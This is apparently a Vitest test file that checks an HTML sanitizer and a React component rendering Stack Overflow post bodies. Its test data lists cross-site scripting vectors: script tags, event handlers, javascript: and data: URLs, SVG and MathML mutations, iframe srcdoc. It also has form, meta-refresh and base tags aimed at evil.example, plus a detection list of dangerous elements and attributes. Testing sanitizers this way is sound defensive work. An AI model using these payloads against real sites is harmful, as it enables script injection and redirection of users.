// @vitest-environment jsdom
import { describe, it, expect, beforeEach, afterEach } from 'vitest';
import { act } from 'react';
import { createRoot, type Root } from 'react-dom/client';
import { sanitizeHtml } from '../reading/sanitize';
import { PostBody } from './StackSearchShow';
import { fixture } from './testing/stack_server';

// React's `act` warns that the environment is not set up for it unless this global is true.
(globalThis as { IS_REACT_ACT_ENVIRONMENT?: boolean }).IS_REACT_ACT_ENVIRONMENT = true;

/**
 * Code in a payload that does run sets this marker on the window. The test reads it at the end,
 * after the clicks and a short wait.
 */
const hit = 'window.__hit=1';
/**
 * Each pair is a title, which fills the %s of the test name, and the HTML to draw. Some rows, such
 * as the form and the style sheet, carry no marker code, so for them the check rests on what
 * `dangers` finds and on the page address.
 */
const payloads: [string, string][] = [
  ['a script', `<p>a</p><script>${hit}</script>`],
  ['an image error handler', `<img src="x" onerror="${hit}">`],
  ['handlers on ordinary elements', `<p onclick="${hit}" onmouseover="${hit}">p</p><details ontoggle="${hit}" open>d</details>`],
  ['a javascript: link', `<a href="javascript:${hit}">j</a><a href=" JaVaScRiPt:${hit}">k</a><a href="jav&#x09;ascript:${hit}">l</a>`],
  ['a data: link', `<a href="data:text/html,<script>${hit}</script>">d</a>`],
  ['a data: image', `<img src="data:image/svg+xml,<svg onload='${hit}'/>">`],
  [
    'SVG',
    `<svg onload="${hit}"><script>${hit}</script><a xlink:href="javascript:${hit}"><text>x</text></a><animate attributeName="href" to="javascript:${hit}"/></svg>`,
  ],
  ['MathML mutation', `<math><mtext><table><mglyph><style><img src=x onerror="${hit}">`],
  [
    'frames and plug-ins',
    `<iframe src="javascript:${hit}"></iframe><iframe srcdoc="<script>${hit}</script>"></iframe><object data="x.swf"></object><embed src="x.swf">`,
  ],
  ['a style sheet', `<style>body{display:none}</style><link rel="stylesheet" href="https://evil.example/x.css">`],
  ['inline style', `<p style="position:fixed;inset:0;background:url(javascript:${hit})">cover</p>`],
  ["the app's own class names and ids", `<div class="route route-top screen" id="root">x</div><p id="no-internet">y</p>`],
  ['a form', `<form action="https://evil.example"><input name="q"><button formaction="https://evil.example">go</button></form>`],
  ['navigation by meta or base', `<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">`],
  ['noscript parsing tricks', `<noscript><p title="</noscript><img src=x onerror=${hit}>"></noscript>`],
  [
    "a dialog, a popover and a label for the app's field",
    `<dialog open>cover</dialog><div popover>p</div><label for="question-field">l</label>`,
  ],
  ['targets that open windows', `<a href="https://stackoverflow.com" target="_blank">so</a>`],
];

let container: HTMLDivElement;
let root: Root;
// The container is attached to the document so that clicks and events travel as on a page. The
// marker is deleted so that a hit from one payload cannot fail the next test.
beforeEach(() => {
  container = document.createElement('div');
  document.body.appendChild(container);
  root = createRoot(container);
  delete (window as { __hit?: number }).__hit;
});
afterEach(() => {
  act(() => root.unmount());
  container.remove();
});

/**
 * `act` flushes the render, so the component's root element is already in the container when this
 * returns.
 */
function draw(html: string): HTMLElement {
  act(() => root.render(<PostBody html={html} />));
  return container.firstElementChild as HTMLElement;
}

/** Everything that can script, navigate or restyle, as found in a drawn body. */
function dangers(view: HTMLElement): string[] {
  // `querySelectorAll` yields descendants only, so attributes on the root element that `PostBody`
  // draws are not reported.
  const found: string[] = [];
  for (const el of view.querySelectorAll('*')) {
    // `closest` starts at the element itself, so a code block and everything inside it are both
    // skipped.
    if (el.closest('[data-code-block]')) continue;
    if (/^(script|iframe|object|embed|style|link|meta|base|form|input|button|svg|math|dialog|noscript|template|label)$/.test(el.localName))
      found.push('<' + el.localName + '>');
    for (const a of el.attributes) {
      // The answer style map's own declarations are the only style allowed.
      if (a.name === 'style' && /^((font-size: larger|border: overline);\s*)+$/.test(a.value)) continue;
      // The first pattern matches by prefix and so covers handler names without listing them. The
      // second must match the whole name. An `onclick` left on a paragraph would be reported as
      // "p[onclick]".
      if (/^on/i.test(a.name) || /^(style|class|id|for|target|popover|formaction|srcdoc|xlink:href)$/i.test(a.name))
        found.push(`${el.localName}[${a.name}]`);
      // A picture may be inline data; no address may have a scheme but the web's.
      if (el.localName === 'img' && a.name === 'src' && /^data:image\//i.test(a.value)) continue;
      if (/^(href|src|action|data)$/i.test(a.name) && /^\s*[a-z][a-z0-9+.-]*:/i.test(a.value) && !/^https?:\/\//i.test(a.value))
        found.push(`${el.localName}[${a.name}=${a.value}]`);
    }
  }
  return found;
}

describe('post bodies from the network', () => {
  it.each(payloads)('%s: nothing survives and nothing runs', async (_, html) => {
    const view = draw(html);
    expect(dangers(view)).toEqual([]);
    // The sanitizer's string is also parsed in a detached div, so that nothing `PostBody` does
    // while drawing can hide what the string itself still holds.
    expect(dangers(Object.assign(document.createElement('div'), { innerHTML: sanitizeHtml(html) }))).toEqual([]);
    for (const a of view.querySelectorAll('a')) a.click();
    // Error and load handlers fire on later tasks, so the marker is read only after a short real
    // wait.
    await new Promise((r) => setTimeout(r, 20));
    expect((window as { __hit?: number }).__hit).toBeUndefined();
    expect(window.location.href).toBe('http://localhost:3000/');
  });

  it('keeps what a post needs: text, web links (inert), web images, code blocks', () => {
    const view = draw(
      '<p>See <a href="https://docs.python.org/3/">the docs</a></p><img src="https://i.stack.imgur.com/a.png" alt="chart"><pre class="lang-py"><code>print(1)\n</code></pre>',
    );
    const a = view.querySelector('a')!;
    expect(a.getAttribute('href')).toBe('https://docs.python.org/3/');
    const img = view.querySelector('img')!;
    expect([img.getAttribute('src'), img.getAttribute('alt')]).toEqual(['https://i.stack.imgur.com/a.png', 'chart']);
    expect(view.querySelector('[data-code-block] code')!.textContent).toBe('print(1)\n');
    // The event must be cancelable, or `preventDefault` would have no effect and
    // `defaultPrevented` would stay false. It bubbles so that a handler higher up in the tree sees
    // it too.
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    a.dispatchEvent(click);
    expect(click.defaultPrevented).toBe(true);
  });

  it('draws the captured answers whole: entities, quotes and code as posted', () => {
    // Picks the first answer whose body holds an escaped "<". Without such an item the test would
    // have no entity to decode.
    const withEntities = (fixture('answers-withbody-2.json').items as { body: string }[]).find((a) => a.body.includes('&lt;'))!;
    const view = draw(withEntities.body);
    expect(dangers(view)).toEqual([]);
    // A plain "<" in the code shows that the entities were decoded. The check after it looks for
    // text that was escaped twice, which would show "&lt;" to the reader.
    const code = [...view.querySelectorAll('[data-code-block] code')].map((c) => c.textContent).join('\n');
    expect(code).toContain('<');
    expect(view.textContent).not.toContain('&lt;');
  });

  it('a body that is not text draws nothing', () => {
    // The cast gets a number past the types. `draw` must still return an element here, so the
    // component has to render an empty root and not throw.
    expect(draw(42 as unknown as string).textContent).toBe('');
  });
});
